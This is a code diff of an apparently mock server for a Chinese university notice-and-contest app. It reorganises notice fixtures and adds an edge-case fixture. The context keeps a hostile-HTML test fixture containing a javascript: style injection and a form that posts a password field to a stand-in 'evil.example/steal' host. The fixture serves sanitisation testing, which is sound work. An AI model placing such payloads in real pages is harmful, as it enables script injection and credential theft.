@@ -10,7 +10,7 @@ import {
   triesToday,
   type ContestTryOptions,
 } from './exam_training'
-import { BROKEN_PICTURE, mediaUrl } from './media'
+import { BROKEN_PICTURE, mediaDataUrl, mediaUrl } from './media'
 import { BROKEN_PICTURES_FIXTURE, defineFixture, fixtureOn, HOSTILE_FIXTURE } from './fixtures'
 import type { SandboxData, SandboxState } from './state'
 
@@ -19,7 +19,7 @@ import type { SandboxData, SandboxState } from './state'
  * joining, attempts, rankings), and the test control of the student record's shape.
  * Notable news: 1 a body with a heading, a link, a picture and a table (a hostile one under the
  * hostile-html fixture: script, handlers, javascript: and http links, a wide image, a video
- * frame); 2 no body; 3 plain text; 4 published at time 0.
+ * frame); the news-edges fixture puts 13 without a body and 14 published at time 0 ahead.
  * Notable contests: 1 an open contest (1,000-row total ranking); 2 a password contest
  * (password "contest123"); 3 times 0; 4 a broken banner; 5 has used today's three tries;
  * 6 answers an empty contest number; 7 refuses without a message; 8 has no tries; 9-22 more.
@@ -116,41 +116,68 @@ export const HOSTILE_BODY =
   '<p style="background:url(javascript:alert(1))">样式注入</p>' +
   '<form action="https://evil.example/steal"><input name="pwd"></form>'
 
-/** The notices, published on the days before `t` (the world's start). */
-function newsRows(t: number, hostile: boolean, broken: boolean): NewsRow[] {
-  const titles = [
-    '关于开展2024年实验室安全月活动的通知',
-    '期末考试安排及考场纪律要求',
-    '知识竞赛“安全在我心”开赛啦',
-    '时间未公布的公告',
-    '图书馆系统升级维护公告',
-    '关于组织参加全国大学生数学竞赛的通知',
-    '网络安全宣传周活动安排',
-    '2024年春季学期补考报名通知',
-    '关于做好五一假期安全工作的提醒',
-    '教务系统账号实名认证通知',
+/** The notices, newest first: title and first paragraph (the first has its own body, NEWS_BODY). */
+const NOTICES: [string, string][] = [
+  ['关于开展实验室安全月活动的通知', ''],
+  ['期末考试安排及考场纪律要求', '期末考试将于第十八周开始，请考生提前十五分钟入场，携带学生证和身份证。'],
+  ['知识竞赛“安全在我心”开赛啦', '竞赛面向全体师生，每人每天可答题三次，取最高成绩计入排名。'],
+  ['关于做好实验室危化品专项检查的通知', '各实验室请于本周内完成危险化学品台账自查，学院将组织抽查。'],
+  ['图书馆系统升级维护公告', '图书馆借还系统将于本周六 8:00-18:00 升级，期间暂停自助借还。'],
+  ['关于组织参加全国大学生数学竞赛的通知', '有意参赛的同学请于月底前在所在学院教务办公室报名。'],
+  ['网络安全宣传周活动安排', '宣传周期间将举办网络安全讲座和知识问答，欢迎师生参加。'],
+  ['本学期补考报名通知', '需要补考的同学请在教务系统提交补考申请，逾期不再受理。'],
+  ['关于做好假期安全工作的提醒', '离校前请关闭宿舍电源、锁好门窗，外出注意交通安全。'],
+  ['教务系统账号实名认证通知', '请尚未完成实名认证的同学尽快登录教务系统完成认证。'],
+  [
     '消防演练活动通知，请全体师生准时参加，演练期间请听从指挥有序撤离，切勿拥挤踩踏',
-    '第十二条公告（超出前十条，不在首页显示）',
-  ]
-  return titles.map((title, i) => {
+    '演练当天警报响起后，请沿疏散指示就近撤离至操场集合。',
+  ],
+  ['实验室开放预约规则调整说明', '自下周起，开放实验室改为提前一天在线预约，每次不超过三小时。'],
+]
+
+/** The notices, an hour and more before `t` (the world's start), one a day. */
+function newsRows(t: number, hostile: boolean, broken: boolean, edges: boolean): NewsRow[] {
+  const rows = NOTICES.map(([title, paragraph], i): NewsRow => {
     const id = i + 1
     return {
       news_id: id,
       news_title: title,
       news_big_img: broken ? BROKEN_PICTURE : i % 3 === 2 ? '' : mediaUrl(`news-${id}`, title.slice(0, 12)),
-      news_publish_time: id === 4 ? 0 : t - i * DAY,
+      news_publish_time: t - 3600 - i * DAY,
       body:
         id === 1
           ? hostile
             ? HOSTILE_BODY
             : NEWS_BODY
-          : id === 2
-            ? null
-            : id === 3
-              ? '这是一条纯文本通知，没有任何标记。'
-              : `<p>${title}。</p><p>详情请咨询所在学院教务办公室。</p>`,
+          : `<p>${paragraph}</p><p>详情请咨询所在学院教务办公室。</p>`,
     }
   })
+  return edges ? [...newsEdges(t, broken), ...rows] : rows
+}
+
+export const NEWS_EDGES_FIXTURE = defineFixture('news-edges', {
+  description:
+    'two notices ahead of the others: 没有正文的通知 (no body) and 时间未公布的公告 (published at time 0)',
+})
+
+/** The news-edges notices: one without a body, one published at time 0. */
+function newsEdges(t: number, broken: boolean): NewsRow[] {
+  return [
+    {
+      news_id: 13,
+      news_title: '没有正文的通知',
+      news_big_img: broken ? BROKEN_PICTURE : '',
+      news_publish_time: t - 600,
+      body: null,
+    },
+    {
+      news_id: 14,
+      news_title: '时间未公布的公告',
+      news_big_img: broken ? BROKEN_PICTURE : '',
+      news_publish_time: 0,
+      body: '<p>发布时间待定。</p>',
+    },
+  ]
 }
 
 /** The first notice as a person reads it: headings, a link, a wide picture and a table. */
@@ -158,8 +185,8 @@ const NEWS_BODY =
   '<h2>实验室安全月活动通知</h2>' +
   '<p>各学院：为加强实验室安全管理，现将有关事项通知如下。</p>' +
   '<p><a href="https://www.example.edu.cn/safety/rules.html">实验室安全管理办法</a></p>' +
-  `<p><img src="${mediaUrl('news-safety-month', '安全月')}" alt="安全月"></p>` +
-  '<table><tr><th>时间</th><th>内容</th></tr><tr><td>5月6日</td><td>安全检查</td></tr></table>' +
+  `<p><img src="${mediaDataUrl('news-safety-month', '安全月')}" alt="安全月"></p>` +
+  '<table><tr><th>时间</th><th>内容</th></tr><tr><td>第一周</td><td>安全检查</td></tr></table>' +
   '<blockquote>安全第一，预防为主。</blockquote>'
 
 function newsJson(row: NewsRow, withBody: boolean): Record<string, unknown> {
@@ -309,7 +336,7 @@ export function registerContestRoutes(api: Hono, state: SandboxState): void {
   const signedIn = (c: Context) => state.data.exam.tokens[tokenOf(c)] !== undefined
   const hostile = () => fixtureOn(state, HOSTILE_FIXTURE)
   const broken = () => fixtureOn(state, BROKEN_PICTURES_FIXTURE)
-  const news = () => newsRows(state.data.startedAt, hostile(), broken())
+  const news = () => newsRows(state.data.startedAt, hostile(), broken(), fixtureOn(state, NEWS_EDGES_FIXTURE))
   const allContests = () => {
     store(state)
     return contests(state.data.startedAt, broken(), hostile())
